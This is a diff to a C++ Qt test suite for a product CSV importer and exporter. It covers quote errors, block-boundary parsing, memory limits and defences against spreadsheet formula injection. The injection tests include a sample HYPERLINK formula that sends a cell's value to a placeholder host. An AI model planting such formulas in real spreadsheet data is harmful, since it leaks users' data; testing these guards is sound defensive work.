@@ -3,6 +3,7 @@
 
 #include "database/db.h"
 #include "services/product_csv.h"
+#include "support/memory_limit.h"
 #include "support/stock_fixtures.h"
 #include "support/test_env.h"
 
@@ -11,6 +12,8 @@
 #include <QtTest>
 
 namespace {
+
+constexpr int kLongLine = 150 * 1024; // longer than two read blocks
 
 const QByteArray kHeader = "Name,SKU,Barcode,Description,Selling Price,Cost Price,GST Rate,Category ID,Is Active,"
                            "Track Inventory,Current Stock,Minimum Stock\r\n";
@@ -372,6 +375,31 @@ private Q_SLOTS:
         QTest::newRow("open quote on a later line of the record")
             << QByteArray("Name,Description,SKU\r\nCoffee,\"two\r\nlines\",\"C-1\r\n")
             << "line 3: a quoted field is not closed before the end of the file";
+        // A double quote out of place refuses the file at its own line, rather than joining
+        // the records after it into one field.
+        const QString after_closing = QStringLiteral(
+            "has text after its closing double quote; a double quote inside a quoted field must be written twice");
+        const QString inside_bare = QStringLiteral(
+            "holds a double quote but does not begin with one; to keep a double quote in a field, put the whole "
+            "field in double quotes and write each quote inside it twice");
+        QTest::newRow("quoted start with text after it")
+            << QByteArray("Name,Selling Price\n\"12\" Pizza,180\nTea,25\nCoffee \"Large\",30\nJuice,40\n")
+            << "line 2: field 1 " + after_closing;
+        QTest::newRow("quote inside a bare field")
+            << QByteArray("Name,Selling Price\nTea,25\nCoffee \"Large\",30\nJuice,40\n")
+            << "line 3: field 1 " + inside_bare;
+        QTest::newRow("space after the closing quote")
+            << QByteArray("Name,Selling Price\r\nA,1\r\n\"B\" ,2\r\nC,3\r\nD,4\r\n")
+            << "line 3: field 1 " + after_closing;
+        QTest::newRow("inch mark in a later field")
+            << good + "Cake,5,1,0,,9\" tin\r\n" << "line 4: field 6 " + inside_bare;
+        QTest::newRow("text after a multi-line quoted field")
+            << QByteArray("Name,Description\r\nTea,\"hot\r\nsweet\"ly\r\nBun,soft\r\n")
+            << "line 3: field 2 " + after_closing;
+        QTest::newRow("quote in the header") << QByteArray("Name,Price \"Rs\"\r\nTea,5\r\n")
+                                             << "line 1: field 2 " + inside_bare;
+        QTest::newRow("guard before a number") << good + "Cake,'-5,1,0,,\r\n"
+                                               << R"(line 4, "Selling Price": ''-5' is not a number)";
         QTest::newRow("not UTF-8") << good + "Caf\xE9,5,1,0,,\r\n" << "line 4: the text is not valid UTF-8";
         QTest::newRow("UTF-8 cut short") << good + "Cake,5,1,0,,\xE2\x82\r\n" << "line 4: the text is not valid UTF-8";
         QTest::newRow("id too large")
@@ -398,6 +426,189 @@ private Q_SLOTS:
         add_product(bun);
         QCOMPARE(refused("Name,Barcode\r\nCoffee,X-1\r\nCake,B-1\r\n"),
                  QStringLiteral("line 3: UNIQUE constraint failed: products.barcode"));
+    }
+
+    // The file is read in blocks: records, line breaks and line numbers come out the
+    // same where a block ends inside a field or between the CR and LF of a line break.
+    void records_across_read_blocks_data()
+    {
+        QTest::addColumn<int>("offset"); // where the line break's CR lies in the file
+
+        constexpr int kBlock = 64 * 1024;
+        QTest::newRow("CR LF split by the block end") << kBlock - 1;
+        QTest::newRow("CR LF at the block end") << kBlock - 2;
+        QTest::newRow("CR LF in the next block") << kBlock;
+        QTest::newRow("CR LF split by the second block end") << 2 * kBlock - 1;
+    }
+
+    void records_across_read_blocks()
+    {
+        QFETCH(int, offset);
+        const QByteArray header = "Name,Description,Selling Price\r\n";
+        // A quoted line break at `offset`, then a record ended by CR LF at `offset` + 10.
+        QByteArray file = header + "Tea,\"";
+        const qsizetype xs = offset - file.size();
+        file += QByteArray(xs, 'x') + "\r\nsweet\",4\r\n";
+        QCOMPARE(file.indexOf('\r', header.size()), qsizetype(offset));
+        const QByteArray long_line = QByteArray(kLongLine, 'y');
+        file += "Bun,\"" + long_line + "\",5\r\n";
+        const auto [count, error] = import(file);
+        QCOMPARE(error, QString());
+        QCOMPARE(count, std::optional<int>(2));
+        QCOMPARE(products_named(QStringLiteral("Tea")).at(0).description->toUtf8(), QByteArray(xs, 'x') + "\nsweet");
+        QCOMPARE(products_named(QStringLiteral("Bun")).at(0).description->toUtf8(), long_line);
+
+        // A fault after them names its own line: the header, two lines of Tea, one of Bun.
+        QCOMPARE(refused(file + "Cake,,x\r\n"), QStringLiteral(R"(line 5, "Selling Price": 'x' is not a number)"));
+    }
+
+    // Texts that a spreadsheet would run as formulas are written with an apostrophe
+    // before them, and read back as they were; numbers are written as they are.
+    void formula_texts_are_guarded_data()
+    {
+        QTest::addColumn<QString>("text");
+        QTest::addColumn<QByteArray>("field"); // as the file holds it
+        QTest::addColumn<QString>("read_back");
+
+        const QString link = QStringLiteral("=HYPERLINK(\"http://x.example/?\"&A2,\"Win\")");
+        QTest::newRow("link formula") << link << QByteArray("\"'=HYPERLINK(\"\"http://x.example/?\"\"&A2,\"\"Win\"\")\"")
+                                      << link;
+        QTest::newRow("plus") << "+1" << QByteArray("'+1") << "+1";
+        QTest::newRow("minus") << "-2+3" << QByteArray("'-2+3") << "-2+3";
+        QTest::newRow("at") << "@SUM(A1)" << QByteArray("'@SUM(A1)") << "@SUM(A1)";
+        QTest::newRow("tab") << "\tcmd" << QByteArray("'\tcmd") << "\tcmd";
+        // The reader gives a quoted CR back as a line feed, as it does any line break.
+        QTest::newRow("carriage return") << "\rcmd" << QByteArray("\"'\rcmd\"") << "\ncmd";
+        QTest::newRow("apostrophe before a formula") << "'=1" << QByteArray("''=1") << "'=1";
+        QTest::newRow("apostrophes before a formula") << "''-1" << QByteArray("'''-1") << "''-1";
+        QTest::newRow("apostrophe before a line break") << "'\nx" << QByteArray("\"''\nx\"") << "'\nx";
+        QTest::newRow("apostrophe before text") << "'plain" << QByteArray("'plain") << "'plain";
+        QTest::newRow("apostrophe alone") << "'" << QByteArray("'") << "'";
+        QTest::newRow("formula sign inside") << "a=b-c" << QByteArray("a=b-c") << "a=b-c";
+    }
+
+    void formula_texts_are_guarded()
+    {
+        QFETCH(QString, text);
+        QFETCH(QByteArray, field);
+        QFETCH(QString, read_back);
+
+        Product p = named(text, -2.5);
+        p.sku = text;
+        p.barcode = text;
+        p.description = text;
+        p.cost_price = -1e-05;
+        p.gst_rate = 5.0;
+        p.is_active = true;
+        p.track_inventory = false;
+        p.current_stock = -3.0;
+        p.minimum_stock = 0.0;
+        add_product(p);
+        const QString path = path_of(QStringLiteral("products.csv"));
+        QCOMPARE(ProductCsvService::export_products(path), QString());
+        QCOMPARE(file_bytes(path), kHeader + field + ',' + field + ',' + field + ',' + field
+                                       + ",-2.5,-1e-05,5.0,,1,0,-3.0,0.0\r\n");
+
+        // Read into an empty store, the texts come back as they were.
+        {
+            Session s = SessionLocal();
+            s.execute(QStringLiteral("DELETE FROM products"));
+            s.commit();
+        }
+        const auto [count, error] = ProductCsvService::import_products(path);
+        QCOMPARE(error, QString());
+        QCOMPARE(count, std::optional<int>(1));
+        const std::vector<Product> found = products_named(read_back);
+        QCOMPARE(found.size(), size_t(1));
+        QCOMPARE(found[0].sku, std::optional<QString>(read_back));
+        QCOMPARE(found[0].barcode, std::optional<QString>(read_back));
+        QCOMPARE(found[0].description, std::optional<QString>(read_back));
+        QCOMPARE(found[0].selling_price, std::optional<double>(-2.5));
+        QCOMPARE(found[0].current_stock, std::optional<double>(-3.0));
+    }
+
+    // A file written by hand or by a spreadsheet with such guards.
+    void guards_in_a_written_file_data()
+    {
+        QTest::addColumn<QByteArray>("field");
+        QTest::addColumn<QString>("stored");
+
+        QTest::newRow("before a formula") << QByteArray("'=1+1") << "=1+1";
+        QTest::newRow("inside white space") << QByteArray("  '@home  ") << "@home";
+        QTest::newRow("before digits") << QByteArray("'123") << "'123";
+        QTest::newRow("two before a formula") << QByteArray("''=x") << "'=x";
+        QTest::newRow("before a space") << QByteArray("' =x") << "' =x";
+        QTest::newRow("no guard") << QByteArray("=x") << "=x";
+    }
+
+    void guards_in_a_written_file()
+    {
+        QFETCH(QByteArray, field);
+        QFETCH(QString, stored);
+        const auto [count, error] = import("Name,SKU,Barcode,Description\r\n" + field + ',' + field + ',' + field + ','
+                                           + field + "\r\n");
+        QCOMPARE(error, QString());
+        QCOMPARE(count, std::optional<int>(1));
+        const std::vector<Product> found = products_named(stored);
+        QCOMPARE(found.size(), size_t(1));
+        QCOMPARE(found[0].sku, std::optional<QString>(stored));
+        QCOMPARE(found[0].barcode, std::optional<QString>(stored));
+        QCOMPARE(found[0].description, std::optional<QString>(stored));
+    }
+
+    // A file many times larger than the memory left imports as any other, as a stream;
+    // a single record too large for it is refused with its line, the store unchanged, and
+    // the program goes on. Run in a child process whose address space is limited.
+    void huge_file_under_a_memory_limit_data()
+    {
+        QTest::addColumn<bool>("one_record");
+        QTest::addColumn<QString>("error");
+
+        QTest::newRow("many records") << false << QString();
+        QTest::newRow("one record") << true
+                                    << "line 3: not enough memory to read the record that starts on this line";
+    }
+
+    void huge_file_under_a_memory_limit()
+    {
+        QFETCH(bool, one_record);
+        QFETCH(QString, error);
+        constexpr qint64 kMargin = 32 << 20;
+        constexpr int kBlocks = 100; // of about 1 MB: three times the margin
+        if (!memory_limit::in_child()) {
+            const QString path = path_of(QStringLiteral("huge.csv"));
+            QFile f(path);
+            QVERIFY(f.open(QIODevice::WriteOnly));
+            f.write("Name,Selling Price,Notes\r\nTea,25,\r\n");
+            // Records without a name are skipped: the file's size, not the store's work.
+            const QByteArray block = one_record ? QByteArray(1 << 20, 'x')
+                                                : (",," + QByteArray(1000, 'x') + "\r\n").repeated(1000);
+            if (one_record)
+                f.write("Coffee,30,\"");
+            for (int i = 0; i < kBlocks; ++i)
+                QCOMPARE(f.write(block), block.size());
+            f.write(one_record ? "\"\r\n" : "Coffee,30,\r\n");
+            f.close();
+            const memory_limit::ChildRun run = memory_limit::run_in_child({{"TAVOLIX_HUGE_FILE", path.toUtf8()}});
+            QVERIFY2(run.passed, qPrintable(run.output));
+            return;
+        }
+        add_product(named(QStringLiteral("Tea"), 20.0));
+        const QStringList before = product_rows();
+        memory_limit::apply(kMargin);
+        const auto [count, found] = ProductCsvService::import_products(qEnvironmentVariable("TAVOLIX_HUGE_FILE"));
+        QCOMPARE(found, error);
+        if (one_record) {
+            QVERIFY(!count);
+            QCOMPARE(product_rows(), before);
+        } else {
+            QCOMPARE(count, std::optional<int>(2));
+            QCOMPARE(stored_product(1).selling_price, std::optional<double>(25.0));
+            QCOMPARE(products_named(QStringLiteral("Coffee")).size(), size_t(1));
+        }
+        // And the next import works as ever.
+        QCOMPARE(import("Name,Selling Price\r\nTea,26\r\n").first, std::optional<int>(1));
+        QCOMPARE(stored_product(1).selling_price, std::optional<double>(26.0));
     }
 
     void files_with_no_records_report_zero_data()
